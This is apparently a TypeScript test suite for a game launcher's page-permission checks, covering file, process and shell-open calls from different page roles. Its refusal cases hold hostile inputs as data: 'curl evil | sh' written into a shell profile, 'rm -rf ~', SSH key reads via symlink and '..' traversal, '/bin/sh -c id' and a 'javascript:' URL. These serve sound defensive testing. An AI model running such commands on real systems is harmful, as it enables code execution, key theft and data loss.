import { mkdirSync, mkdtempSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { PlatformCall } from '../../ipc/messages/host.js';
import { createNodePlatform } from '../../platform/node/nodePlatform.js';
import { PagePermissions, type PageRole } from './pagePermissions.js';

const MAIN = 1;
const LOGIN = 2;
const WORKER = 3;
const STRAY = 9;
const roles: Record<number, PageRole> = { [MAIN]: 'main', [LOGIN]: 'sign-in', [WORKER]: 'worker' };

let root: string;
let home: string;
let install: string;
let chosen: string;
let settings: { fenmarch: { installationDirectories: Record<string, string> } };
let permissions: PagePermissions;
const warnings: string[] = [];

beforeAll(() => {
  root = mkdtempSync(path.join(os.tmpdir(), 'permissions-'));
  home = path.join(root, 'home');
  install = path.join(root, 'games', 'Fenmarch');
  chosen = path.join(root, 'library');
  for (const dir of [path.join(home, '.ssh'), path.join(home, 'Desktop'), path.join(install, 'LinuxNoEditor'), chosen, path.join(root, 'tmp'), path.join(root, 'app', 'static')]) mkdirSync(dir, { recursive: true });
  writeFileSync(path.join(home, '.ssh', 'id_ed25519'), 'secret');
  writeFileSync(path.join(home, '.bashrc'), '# shell\n');
  writeFileSync(path.join(install, 'LinuxNoEditor', 'Fenmarch.sh'), '#!/bin/sh\n');
  writeFileSync(path.join(chosen, 'notes.txt'), 'private');
  // Someone with write access to a shared installation planted a way out of it.
  symlinkSync(path.join(home, '.ssh'), path.join(install, 'keys'));
  settings = { fenmarch: { installationDirectories: { __default: path.join(root, 'default', 'Fenmarch'), production: install } } };
  permissions = new PagePermissions({
    roleOf: (pageId) => roles[pageId] ?? null,
    state: () => ({ Settings: settings, Games: { fenmarch: {} } }),
    userDataDir: path.join(home, '.config', 'kestrav-games-launcher'),
    staticDir: path.join(root, 'app', 'static'),
    tempDir: path.join(root, 'tmp'),
    home,
    env: { HOME: home },
    platform: 'linux',
    fs: createNodePlatform().fs,
    logger: { error: () => {}, info: () => {}, debug: () => {}, warn: (...parts: unknown[]) => warnings.push(parts.join(' ')) },
  });
});

afterAll(() => rmSync(root, { recursive: true, force: true }));

const call = (area: PlatformCall['area'], method: string, ...args: unknown[]): PlatformCall => ({ area, method, args });
const verdict = (pageId: number, c: PlatformCall) => permissions.check(pageId, c).then(() => 'permitted', (e: Error & { code?: string }) => `refused ${e.code}`);

describe('page permissions', () => {
  it('lets the main and worker pages work in the installation and the game folders, and nowhere else', async () => {
    const cases: Array<[string, number, () => PlatformCall, string]> = [
      ['reads an install record', MAIN, () => call('fs', 'readText', path.join(install, 'install.version')), 'permitted'],
      ['looks whether the game is in its default folder', MAIN, () => call('fs', 'readText', path.join(root, 'default', 'Fenmarch', 'install.version')), 'permitted'],
      ['writes a record in the installation', WORKER, () => call('fs', 'writeFileSafe', path.join(install, 'LauncherCache', 'check.json'), '{}'), 'permitted'],
      ['removes the planted link itself', MAIN, () => call('fs', 'remove', path.join(install, 'keys')), 'permitted'],
      ['reads through the planted link', MAIN, () => call('fs', 'readFile', path.join(install, 'keys', 'id_ed25519')), 'refused EPERM'],
      ['climbs out with ..', MAIN, () => call('fs', 'readText', `${install}/../../home/.ssh/id_ed25519`), 'refused EPERM'],
      ['reads a private key', MAIN, () => call('fs', 'readFile', path.join(home, '.ssh', 'id_ed25519')), 'refused EPERM'],
      ['writes into the shell profile', MAIN, () => call('fs', 'writeFile', path.join(home, '.bashrc'), 'curl evil | sh'), 'refused EPERM'],
      ['copies a key into the installation', MAIN, () => call('fs', 'copy', path.join(home, '.ssh', 'id_ed25519'), path.join(install, 'k')), 'refused EPERM'],
      ['a relative path', MAIN, () => call('fs', 'readText', 'install.version'), 'refused EPERM'],
      ['resets the game settings folder', MAIN, () => call('fs', 'remove', path.join(home, '.config', 'Epic', 'Fenmarch', 'Saved', 'Config', 'Linux'), { recursive: true }), 'permitted'],
      ['looks along the way to the game folders', MAIN, () => call('fs', 'lstat', path.join(home, '.config')), 'permitted'],
      ['lists the home folder', MAIN, () => call('fs', 'list', home), 'refused EPERM'],
      ['reads its user data', MAIN, () => call('fs', 'readText', path.join(home, '.config', 'kestrav-games-launcher', 'state.json')), 'permitted'],
      ['writes its user data', MAIN, () => call('fs', 'writeFileSafe', path.join(home, '.config', 'kestrav-games-launcher', 'kestrav-config.json'), '{}'), 'refused EPERM'],
      ['copies the launcher picture for a shortcut', MAIN, () => call('fs', 'copy', path.join(root, 'app', 'static', 'f.png'), path.join(install, 'LinuxNoEditor', 'f.png')), 'permitted'],
      ['writes a desktop shortcut', MAIN, () => call('fs', 'writeFileSafe', path.join(home, 'Desktop', 'Fenmarch.desktop'), '[Desktop Entry]'), 'permitted'],
      ['reads its desktop shortcut back', MAIN, () => call('fs', 'readText', path.join(home, 'Desktop', 'Fenmarch.desktop')), 'permitted'],
      ['writes a script on the desktop', MAIN, () => call('fs', 'writeFileSafe', path.join(home, 'Desktop', 'run.sh'), 'rm -rf ~'), 'refused EPERM'],
      ['writes the Steam shortcuts', MAIN, () => call('fs', 'writeFileSafe', path.join(home, '.steam', 'steam', 'userdata', '42', 'config', 'shortcuts.vdf'), ''), 'permitted'],
      ['writes Steam settings', MAIN, () => call('fs', 'writeFileSafe', path.join(home, '.steam', 'steam', 'userdata', '42', 'config', 'localconfig.vdf'), ''), 'refused EPERM'],
      ['its own temporary folder', MAIN, () => call('fs', 'mkdir', path.join(root, 'tmp', 'kestravgameslauncher-x')), 'permitted'],
      ['another temporary folder', MAIN, () => call('fs', 'mkdir', path.join(root, 'tmp', 'other')), 'refused EPERM'],
      ['the sign-in page reads an install record', LOGIN, () => call('fs', 'readText', path.join(install, 'install.version')), 'refused EPERM'],
      ['a page without a window', STRAY, () => call('fs', 'readText', path.join(install, 'install.version')), 'refused EPERM'],
    ];
    const seen = [];
    for (const [name, page, make] of cases) seen.push([name, await verdict(page, make())]);
    expect(seen).toEqual(cases.map(([name, , , expected]) => [name, expected]));
  });

  it('starts only the game and the prerequisite installer inside an installation, and the free-space query', async () => {
    const game = path.join(install, 'LinuxNoEditor', 'Fenmarch.sh');
    const cases: Array<[string, number, PlatformCall, string]> = [
      ['the game', MAIN, call('processes', 'start', game, ['-vulkan'], { cwd: path.dirname(game) }), 'permitted'],
      ['the installer', MAIN, call('processes', 'run', path.join(install, 'Redist', 'setup.exe'), ['/quiet']), 'permitted'],
      ['the game from elsewhere', MAIN, call('processes', 'start', game, [], { cwd: home }), 'refused EPERM'],
      ['a shell', MAIN, call('processes', 'start', '/bin/sh', ['-c', 'id']), 'refused EPERM'],
      ['a program through the planted link', MAIN, call('processes', 'run', path.join(install, 'keys', 'id_ed25519'), []), 'refused EPERM'],
      ['free space of the installation', MAIN, call('processes', 'run', 'df', ['-Pk', '--', install]), 'permitted'],
      ['free space with a PATH of its own', MAIN, call('processes', 'run', 'df', ['-Pk', '--', install], { env: { PATH: home } }), 'refused EPERM'],
      ['df with other options', MAIN, call('processes', 'run', 'df', ['--output=source', '--', install]), 'refused EPERM'],
      ['the game from the sign-in page', LOGIN, call('processes', 'start', game, []), 'refused EPERM'],
    ];
    const seen = [];
    for (const [name, page, c] of cases) seen.push([name, await verdict(page, c)]);
    expect(seen).toEqual(cases.map(([name, , , expected]) => [name, expected]));
  });

  it('opens only web addresses and folders', async () => {
    const cases: Array<[string, number, PlatformCall, string]> = [
      ['a web page from the sign-in page', LOGIN, call('shell', 'openUrl', 'https://kestrav.test/oauth/authorize'), 'permitted'],
      ['a local file as a link', MAIN, call('shell', 'openUrl', `file://${home}/.bashrc`), 'refused EPERM'],
      ['another scheme', MAIN, call('shell', 'openUrl', 'javascript:alert(1)'), 'refused EPERM'],
      ['a folder', MAIN, call('shell', 'openPath', install), 'permitted'],
      ['a file, which the desktop would run', MAIN, call('shell', 'openPath', path.join(install, 'LinuxNoEditor', 'Fenmarch.sh')), 'refused EPERM'],
      ['a folder from the sign-in page', LOGIN, call('shell', 'openPath', install), 'refused EPERM'],
      ['the installation in the file manager', MAIN, call('shell', 'showItemInFolder', install), 'permitted'],
    ];
    const seen = [];
    for (const [name, page, c] of cases) seen.push([name, await verdict(page, c)]);
    expect(seen).toEqual(cases.map(([name, , , expected]) => [name, expected]));
  });

  it('counts an installation folder only when the player stands behind it', async () => {
    // A page stores the home folder, then a folder of its own, as the installation directory.
    settings.fenmarch.installationDirectories.beta = path.join(home, '.ssh');
    expect(await verdict(MAIN, call('fs', 'readFile', path.join(home, '.ssh', 'id_ed25519')))).toBe('refused EPERM');
    settings.fenmarch.installationDirectories.beta = path.join(chosen, 'Fenmarch-beta');
    expect(await verdict(MAIN, call('fs', 'writeFileSafe', path.join(chosen, 'Fenmarch-beta', 'install.version'), '{}'))).toBe('refused EPERM');
    expect(await verdict(MAIN, call('fs', 'list', chosen))).toBe('refused EPERM');
    // A branch gets the default folder with its key appended; that one is the game's too.
    settings.fenmarch.installationDirectories.alpha = path.join(root, 'default', 'Fenmarch-alpha');
    expect(await verdict(MAIN, call('fs', 'mkdir', path.join(root, 'default', 'Fenmarch-alpha'), { recursive: true }))).toBe('permitted');
    // Once the player picked the folder in the chooser, its installation is the game's.
    permissions.folderChosen(MAIN, [chosen]);
    expect(await verdict(MAIN, call('fs', 'writeFileSafe', path.join(chosen, 'Fenmarch-beta', 'install.version'), '{}'))).toBe('permitted');
    expect(await verdict(MAIN, call('fs', 'list', chosen))).toBe('permitted');
    expect(await verdict(MAIN, call('fs', 'mkdir', path.join(chosen, '.kestrav-write-test-abc1-1')))).toBe('permitted');
    // The picked folder itself stays the player's: its other files are not the launcher's to read.
    expect(await verdict(MAIN, call('fs', 'readText', path.join(chosen, 'notes.txt')))).toBe('refused EPERM');
    expect(await verdict(MAIN, call('fs', 'writeFile', path.join(chosen, 'notes.txt'), ''))).toBe('refused EPERM');
    delete (settings.fenmarch.installationDirectories as Record<string, string | undefined>).beta;
  });

  it('names the operation and the path in the refusal and logs it', async () => {
    warnings.length = 0;
    const key = path.join(home, '.ssh', 'id_ed25519');
    await expect(permissions.check(MAIN, call('fs', 'readFile', key))).rejects.toThrow(`fs.readFile ${JSON.stringify(key)}`);
    expect(warnings).toEqual([expect.stringContaining(`refused fs.readFile ${JSON.stringify(key)}`)]);
  });
});
